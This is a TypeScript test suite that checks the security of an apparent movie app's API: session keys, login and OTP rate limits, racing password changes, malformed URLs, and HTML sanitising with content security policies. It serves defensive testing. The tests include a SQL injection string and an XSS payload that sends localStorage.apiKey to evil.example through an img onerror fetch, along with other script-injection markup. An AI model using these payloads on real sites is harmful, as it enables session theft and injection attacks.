// What an attacker tries against the API: acting for another user, taking over an account
// through a number it never proved, bursts against the limits and the one-a-minute rule, racing
// password changes, broken addresses, and script in a film's description.
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { latestOutbox } from '../outbox';
import {
  DEMO,
  rawExchange,
  rawRequest,
  type SignedIn,
  sessionOf,
  startService,
  type TestService,
  testClock,
} from '../test_support';

/**
 * Tests that need other limits close this service and assign a new one, and the helpers below read
 * the variable at call time, so they follow the swap. The afterEach hook closes whichever service
 * is current, so a test must close the old one itself before replacing it.
 */
let s: TestService;
/**
 * The service takes its time from clock.now, so advancing the clock ages sessions without waiting.
 * A restarted service has to be given clock.now again, or later advances would not reach it.
 */
let clock: ReturnType<typeof testClock>;

beforeEach(async () => {
  clock = testClock();
  s = await startService({ now: clock.now });
});
afterEach(() => s.close());

const DEMO_EMAIL = 'demo@kinora.example';
const ENDED = { status: false, message: 'Please log in again' };
/**
 * Reads the service's own database instead of asking the API, so a refused call that wrote
 * something still shows. The query must name its result n.
 */
const count = (sql: string) => (s.app.db.prepare(sql).get() as { n: number }).n;
/**
 * A snapshot to compare before and after refused calls. It covers what the writing entries of
 * SIGNED_IN_CALLS would touch: a comment adds a review row, a watch list entry adds a row there, a
 * rename to Mallory can lower the count of accounts named Alex, and a password change replaces the
 * hash of account 1.
 */
const writes = () => ({
  reviews: count('SELECT COUNT(*) AS n FROM review'),
  watchList: count('SELECT COUNT(*) AS n FROM watchlist'),
  names: count("SELECT COUNT(*) AS n FROM account WHERE first_name = 'Alex'"),
  hash: s.app.db.prepare('SELECT password_hash FROM account WHERE id = 1').get(),
});

/**
 * Gives a second signed-in account without a password. The token is made for the same email the
 * form claims, and sessionOf turns the reply into the user_id and api_key fields that later forms
 * spread in.
 */
async function socialUser(email: string): Promise<SignedIn> {
  const r = await s.post('social_login', {
    social_type: 'google',
    first_name: 'Kai',
    last_name: 'Berg',
    user_email: email,
    google_access_token: await s.proof('google', { email, name: 'Kai Berg' }),
  });
  return sessionOf(r);
}

/** Every call that acts on or answers the user it names, with fields that would otherwise succeed. */
const SIGNED_IN_CALLS: [string, Record<string, string>][] = [
  ['get_profile', {}],
  ['edit_profile', { first_name: 'Mallory', last_name: 'X', mobile_number: DEMO.mobile, age: '45+' }],
  ['change_password', { old_password: DEMO.password, new_password: 'taken-over-1' }],
  ['watch_list', {}],
  ['movie_details', { movie_id: '1003' }],
  ['add_delete_watch_list', { movie_id: '1020', action: 'add' }],
  ['add_comment', { movie_id: '1030', rating: '1', message: 'Not me' }],
  ['points_listing', {}],
];

describe('session keys', () => {
  it('come with the user record of login, verify_otp and social_login, and sign in only their own user', async () => {
    const demo = await s.signIn();
    expect(demo.user_id).toBe('1');
    const other = await socialUser('kai@example.com');
    expect(other.api_key).not.toBe(demo.api_key);
    const mine = await s.post('get_profile', demo);
    expect(mine.body).toMatchObject({ status: true, data: { id: 1, user_email: DEMO_EMAIL } });
    // The key is valid here, just not for user 1. A check that merely found the key in the session
    // table would let this through, so the refusal shows that the key's account is compared with
    // the named user.
    const theirs = await s.post('get_profile', { user_id: '1', api_key: other.api_key });
    expect(theirs.http).toBe(401);
    expect(theirs.body).toEqual(ENDED);
  });

  it.each(SIGNED_IN_CALLS)(
    'refuse %s for user 1 without its key, with a made-up key, another user’s or an expired one',
    async (endpoint, fields) => {
      await s.close();
      s = await startService({ now: clock.now, limits: { sessionLifetimeMs: 60_000 } });
      // With a lifetime of 60,000 ms, a key opened at time T expires at T + 60,000. Advancing by
      // exactly that much is enough, because sessionUser asks for expires_at greater than now, and
      // equal does not count.
      const expired = await s.signIn();
      clock.advance(60_000);
      // Signed in after the clock moved, so this key is still live in the loop and can be refused
      // only for belonging to someone else.
      const other = await socialUser('kai@example.com');
      const before = writes();
      // The keys fail at different points. Undefined leaves the field out of the form, 43 letters
      // fit the key pattern and so reach the hash lookup, and the quoted string is turned down by
      // the pattern before any query.
      for (const key of [undefined, 'A'.repeat(43), "' OR 1=1 --", other.api_key, expired.api_key]) {
        const form = { ...fields, user_id: '1', ...(key === undefined ? {} : { api_key: key }) };
        const r = await s.post(endpoint, form);
        expect(r.http, `${endpoint} with ${key}`).toBe(401);
        expect(r.body).toEqual(ENDED);
        expect(r.text).not.toContain(DEMO_EMAIL);
      }
      expect(writes()).toEqual(before);
      // The control: the same fields with a fresh key succeed, so the 401 replies above came from
      // the key and not from a bad field. Signing in again also needs the demo password to be
      // unchanged.
      expect((await s.post(endpoint, { ...fields, ...(await s.signIn()) })).http).toBe(200);
    },
  );

  it('are not given to an account that still needs its code, nor by register', async () => {
    const reg = await s.post('register', {
      first_name: 'Rosa',
      last_name: 'Lind',
      user_name: 'Rosa Lind',
      user_email: 'rosa@example.com',
      user_password: 'secret-pass',
      mobile_number: '9123456780',
      age: '18 - 30',
    });
    expect(reg.body.data).not.toHaveProperty('api_key');
    const login = await s.post('login', { mobile_number: '9123456780', password: 'secret-pass' });
    // The password is right, so login reports success, but the account is still unverified and the
    // reply carries no key. The key first appears in the verify_otp reply below, once the code
    // from the outbox is sent back.
    expect(login.body).toMatchObject({ status: true, data: { verified: 'no' } });
    expect(login.body.data).not.toHaveProperty('api_key');
    const code = latestOutbox(s.app.db, '9123456780')!.code;
    const verified = sessionOf(
      await s.post('verify_otp', {
        user_id: String(reg.body.data && (reg.body.data as { id: number }).id),
        otp: code,
      }),
    );
    expect((await s.post('watch_list', verified)).body.status).toBe(true);
  });

  it('leave a guest’s film details open, without a key', async () => {
    // An empty user_id makes the caller a guest. The same endpoint is in SIGNED_IN_CALLS, where
    // naming user 1 without that user's key is refused.
    const r = await s.post('movie_details', { user_id: '', movie_id: '1003' });
    expect(r.body).toMatchObject({ status: true, movie_data: { watchlist_status: false } });
  });

  it('end after the set time, and for the other devices when the password changes', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { sessionLifetimeMs: 10 * 60_000 } });
    const phone = await s.signIn();
    const tv = await s.signIn();
    // The change is sent with the phone's key, so that session is the one kept while the TV's
    // ends.
    const changed = await s.post('change_password', {
      ...phone,
      old_password: DEMO.password,
      new_password: 'brand-new-1',
    });
    expect(changed.body.status).toBe(true);
    expect((await s.post('get_profile', tv)).http).toBe(401);
    expect((await s.post('get_profile', phone)).http).toBe(200);
    // The whole lifetime, 10 × 60,000 = 600,000 ms, has now passed since the phone signed in. Its
    // refusal shows that surviving the password change did not extend the session.
    clock.advance(10 * 60_000);
    expect((await s.post('get_profile', phone)).http).toBe(401);
  });

  it('opened with the old password end when a password sent by "forgot_password" is first used', async () => {
    const before = await s.signIn();
    await s.post('forgot_password', { mobile_number: DEMO.mobile });
    // Asking for a new password must leave open sessions alone, or anyone who knows the number
    // could sign the user out. They end at the next step, when the sent password, read from the
    // outbox's code field, is used to log in.
    expect((await s.post('get_profile', before)).http).toBe(200);
    const after = await s.signIn(DEMO.mobile, latestOutbox(s.app.db, DEMO.mobile)!.code);
    expect((await s.post('get_profile', before)).http).toBe(401);
    expect((await s.post('get_profile', after)).http).toBe(200);
  });

  it('are kept only as hashes', async () => {
    const demo = await s.signIn();
    // Serialising whole rows searches every column for the plain key, not just key_hash. A SHA-256
    // digest is 32 bytes, hence 64 hex digits.
    const stored = JSON.stringify(s.app.db.prepare('SELECT * FROM session').all());
    expect(stored).not.toContain(demo.api_key);
    expect(stored).toMatch(/"key_hash":"[0-9a-f]{64}"/);
  });
});

describe('a mobile number the profile editor attached', () => {
  it('gets no new password: the reply is the one for an unknown number, and nothing is sent', async () => {
    const victim = await socialUser('victim@example.com');
    const attached = await s.post('edit_profile', {
      ...victim,
      first_name: 'Kai',
      last_name: 'Berg',
      mobile_number: '9000000042',
      age: '18 - 30',
    });
    expect(attached.body).toMatchObject({ status: true, data: { mobile_number: '9000000042' } });
    // A number no account in this test uses gives the reference reply. Comparing whole bodies
    // shows that the answer does not reveal that the other number is attached to an account.
    const unknown = await s.post('forgot_password', { mobile_number: '9000000043' });
    const reset = await s.post('forgot_password', { mobile_number: '9000000042' });
    expect(reset.body).toEqual(unknown.body);
    expect(reset.body.status).toBe(false);
    expect(latestOutbox(s.app.db, '9000000042')).toBeUndefined();
    // The number an account proved with its code still gets one.
    expect((await s.post('forgot_password', { mobile_number: DEMO.mobile })).body.status).toBe(true);
  });
});

/** Sends the requests at once and answers the replies' messages, in order. */
async function burst(requests: [string, Record<string, string>][]): Promise<string[]> {
  // All requests start before any reply is awaited, which is what puts them in competition.
  // Promise.all returns replies in request order whatever order they finish in, and the
  // password-change test matches them by index.
  const replies = await Promise.all(requests.map(([endpoint, form]) => s.post(endpoint, form)));
  return replies.map((r) => r.body.message as string);
}
const times = <T>(n: number, make: (i: number) => T) => Array.from({ length: n }, (_, i) => make(i));
/**
 * Counts equal messages, since which request of a burst wins is not fixed. Blocked replies are
 * recognised by their opening words and share one key: two "Old password is incorrect" and one
 * "Too many failed attempts…" give counts of 2 and 1.
 */
const tally = (messages: string[]) =>
  messages.reduce<Record<string, number>>((out, m) => {
    const key = m.startsWith('Too many failed attempts') ? 'blocked' : m;
    out[key] = (out[key] ?? 0) + 1;
    return out;
  }, {});

describe('limits under a burst', () => {
  it('50 concurrent wrong log-ins check at most the account’s limit of passwords', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { loginFailuresPerAccount: 5 } });
    const messages = await burst(
      times(50, (i) => ['login', { mobile_number: DEMO.mobile, password: `guess-${i}` }]),
    );
    // 5 + 45 = 50, so each request is accounted for. If a failure were counted only after its
    // password check ended, many requests could pass the limit while the count still stood at 0.
    expect(tally(messages)).toEqual({ 'Invalid mobile number or password': 5, blocked: 45 });
    // Even the right password is refused now, so the block comes before the password's correctness
    // can matter.
    const right = await s.post('login', { mobile_number: DEMO.mobile, password: DEMO.password });
    expect(right.body.message).toMatch(/^Too many failed attempts/);
  });

  it('a burst over many numbers from one address checks at most the address’s limit', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { loginFailuresPerAddress: 8 } });
    // The numbers run from 9000000100 to 9000000139, padded so that all have ten digits. Each is
    // tried once, which leaves the address as the one thing the 40 failures share.
    const messages = await burst(
      times(40, (i) => [
        'login',
        { mobile_number: `90000001${String(i).padStart(2, '0')}`, password: 'guess-1' },
      ]),
    );
    expect(tally(messages)).toEqual({ 'Invalid mobile number or password': 8, blocked: 32 });
  });

  it('concurrent right log-ins of one account all succeed and leave no failure behind', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { loginFailuresPerAccount: 3 } });
    const ok = await burst(
      times(3, () => ['login', { mobile_number: DEMO.mobile, password: DEMO.password }]),
    );
    expect(ok).toEqual(times(3, () => 'Login successful'));
    // Two failures stay below the limit of 3, so the right log-in that follows must work. Had any
    // of the three successful log-ins left a failure behind, 1 + 2 would reach the limit and block
    // it.
    await burst(times(2, (i) => ['login', { mobile_number: DEMO.mobile, password: `guess-${i}` }]));
    expect((await s.post('login', { mobile_number: DEMO.mobile, password: DEMO.password })).body.status).toBe(
      true,
    );
  });

  it('30 concurrent wrong old passwords check at most the account’s limit', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { loginFailuresPerAccount: 4 } });
    const demo = await s.signIn();
    const messages = await burst(
      times(30, (i) => [
        'change_password',
        { ...demo, old_password: `guess-${i}`, new_password: 'brand-new-1' },
      ]),
    );
    // The account's log-in limit covers the old password here too, so change_password gives no
    // extra guesses: 4 checked + 26 blocked = 30.
    expect(tally(messages)).toEqual({ 'Old password is incorrect': 4, blocked: 26 });
  });

  it('concurrent wrong codes count against the account across its codes', async () => {
    await s.close();
    s = await startService({ now: clock.now, limits: { otpFailuresPerAccount: 3 } });
    const reg = await s.post('register', {
      first_name: 'Rosa',
      last_name: 'Lind',
      user_name: 'Rosa Lind',
      user_email: 'rosa@example.com',
      user_password: 'secret-pass',
      mobile_number: '9123456780',
      age: '18 - 30',
    });
    const id = String((reg.body.data as { id: number }).id);
    const code = latestOutbox(s.app.db, '9123456780')!.code;
    // Picks a code sure to differ from the real one: 000000, unless that is the code sent, then
    // 111111.
    const wrong = code === '000000' ? '111111' : '000000';
    const messages = await burst(times(10, () => ['verify_otp', { user_id: id, otp: wrong }]));
    expect(messages.filter((m) => m.startsWith('Invalid OTP'))).toHaveLength(3);
    expect(messages.filter((m) => m.startsWith('Too many failed attempts'))).toHaveLength(7);
  });

  it('20 concurrent forgotten-password requests send one new password', async () => {
    const messages = await burst(times(20, () => ['forgot_password', { mobile_number: DEMO.mobile }]));
    expect(tally(messages)).toEqual({
      'A new password has been sent to your mobile number': 1,
      'Please wait 60 seconds before requesting another new password': 19,
    });
    // Checks the stored messages as well as the replies, so a second password sent behind a
    // "please wait" answer would be noticed.
    expect(count("SELECT COUNT(*) AS n FROM outbox WHERE kind = 'password'")).toBe(1);
  });
});

describe('concurrent password changes', () => {
  it('let one of three win; the others fail and their passwords never work', async () => {
    const demo = await s.signIn();
    const wanted = ['first-new-1', 'second-new-2', 'third-new-3'];
    // All three requests carry the same key and the same correct old password. Once one change is
    // stored, that old password no longer matches for the other two.
    const messages = await burst(
      wanted.map((p) => ['change_password', { ...demo, old_password: DEMO.password, new_password: p }]),
    );
    expect(tally(messages)).toEqual({ 'Password changed successfully': 1, 'Old password is incorrect': 2 });
    const works = await Promise.all(
      wanted.map(
        async (p) => (await s.post('login', { mobile_number: DEMO.mobile, password: p })).body.status,
      ),
    );
    // Compares by position: if the second request won, both lists are false, true, false. This
    // ties the password that works to the request that was told it succeeded.
    expect(works).toEqual(messages.map((m) => m === 'Password changed successfully'));
  });
});

describe('addresses the router cannot read', () => {
  // The first three paths hold percent escapes that do not decode: a byte that is not valid UTF-8,
  // a bare percent sign and a sequence cut short. The last is well formed but too long, hence 414
  // instead of 400.
  it.each([
    ['/wp-json/api/login%ff', 400],
    ['/wp-json/api/%', 400],
    ['/wp-json/api/%E0%A4%A', 400],
    [`/wp-json/api/${'a'.repeat(200)}`, 414],
  ])('POST %s is the envelope with %i, without the address', async (path, code) => {
    const r = await rawRequest(s.base, path, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded', 'content-length': '0' },
    });
    expect(r.status).toBe(code);
    expect(r.headers['content-type']).toMatch(/^application\/json/);
    expect(JSON.parse(r.text)).toEqual({ status: false, message: expect.any(String) });
    expect(r.text).not.toContain('wp-json');
    expect(r.text).not.toContain('aaaa');
  });

  it('answers a request the HTTP parser refuses with the envelope too', async () => {
    // A header line without a colon is rejected by the HTTP parser before any route runs, so the
    // request has to be written out as raw text.
    const text = await rawExchange(
      s.base,
      'POST /wp-json/api/login HTTP/1.1\r\nHost: x\r\nBad Header\r\n\r\n',
    );
    const [head, body] = text.split('\r\n\r\n');
    expect(head).toMatch(/^HTTP\/1\.1 400 /);
    expect(head).toMatch(/content-type: application\/json/i);
    expect(JSON.parse(body)).toEqual({ status: false, message: 'The request could not be read' });
  });

  it('answers a site address it cannot read with a page, not the framework’s text', async () => {
    const r = await rawRequest(s.base, '/movie/%ff/');
    expect(r.status).toBe(400);
    expect(r.headers['content-type']).toMatch(/^text\/html/);
    expect(r.text).not.toContain('%ff');
  });
});

describe('a film’s page', () => {
  // Each piece carries script by another way: handlers on ordinary tags, a script element, a
  // javascript: link, a frame and an SVG animation event. The plain paragraph and the https link
  // are the parts that should survive.
  const HOSTILE =
    '<p onclick="steal()">Plot</p><img src=x onerror="fetch(\'//evil.example/\'+localStorage.apiKey)">' +
    '<script>steal()</script><a href="javascript:steal()">more</a><iframe src="//evil.example"></iframe>' +
    '<a href="https://example.com/review">review</a><svg><animate onbegin="steal()"></svg>';

  it('keeps the description’s text markup and drops every script, handler and frame', async () => {
    s.app.db.prepare('UPDATE movie SET content = ? WHERE id = 1003').run(HOSTILE);
    const details = await s.post('movie_details', { movie_id: '1003' });
    const pageUrl = (details.body.movie_data as { post_url: string }).post_url;
    const r = await rawRequest(s.base, new URL(pageUrl).pathname);
    expect(r.status).toBe(200);
    // Looks at the film's part of the page, leaving out the markup before it. If the tag were
    // missing, indexOf would give -1 and the slice one last character, so the checks for kept
    // markup below would fail instead of passing unnoticed.
    const main = r.text.slice(r.text.indexOf('<main>'));
    expect(main).toContain('<p>Plot</p>');
    expect(main).toContain('<a href="https://example.com/review" rel="noopener noreferrer">review</a>');
    for (const bad of [
      'onclick',
      'onerror',
      'onbegin',
      '<script',
      'javascript:',
      '<iframe',
      'steal',
      '<svg',
    ]) {
      expect(main).not.toContain(bad);
    }
  });

  // The unknown address is listed so that its page is held to the same policy. The status is not
  // checked here.
  it.each(['/movie/midnight-courier/', '/privacy-policy-3/', '/terms-of-use/', '/no/such/page'])(
    '%s is served under a policy that runs no script',
    async (path) => {
      const r = await rawRequest(s.base, path);
      const policy = String(r.headers['content-security-policy']);
      expect(policy).toMatch(/default-src 'none'/);
      expect(policy).not.toMatch(/script-src/);
      // The lookahead stops at the next semicolon, so it examines the sandbox directive alone:
      // "sandbox allow-popups" passes and "sandbox allow-scripts" fails. With default-src 'none'
      // and no script-src, scripts have no source to load from either.
      expect(policy).toMatch(/\bsandbox\b(?![^;]*allow-scripts)/);
    },
  );

  it('the app’s page allows only its own scripts and the providers’ and players’ origins', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'kinora-app-'));
    writeFileSync(join(dir, 'index.html'), '<!doctype html><title>Kinora</title>');
    await s.close();
    s = await startService({ now: clock.now, staticDir: dir });
    const r = await rawRequest(s.base, '/');
    rmSync(dir, { recursive: true, force: true });
    expect(r.text).toContain('<title>Kinora</title>');
    const policy = String(r.headers['content-security-policy']);
    // Takes the text from script-src to the next semicolon and splits it at spaces. The comparison
    // is exact, order included, so adding an origin to the policy means adding it to this list. A
    // missing directive gives undefined, which fails the comparison.
    const scripts = /script-src ([^;]*)/.exec(policy)?.[1].split(' ');
    expect(scripts).toEqual([
      "'self'",
      'https://accounts.google.com/gsi/client',
      'https://connect.facebook.net',
      'https://appleid.cdn-apple.com',
      'https://www.youtube.com',
      'https://player.vimeo.com',
    ]);
    // Plugin content is governed by object-src, not script-src, so the list above would not cover
    // it.
    expect(policy).toMatch(/object-src 'none'/);
  });
});
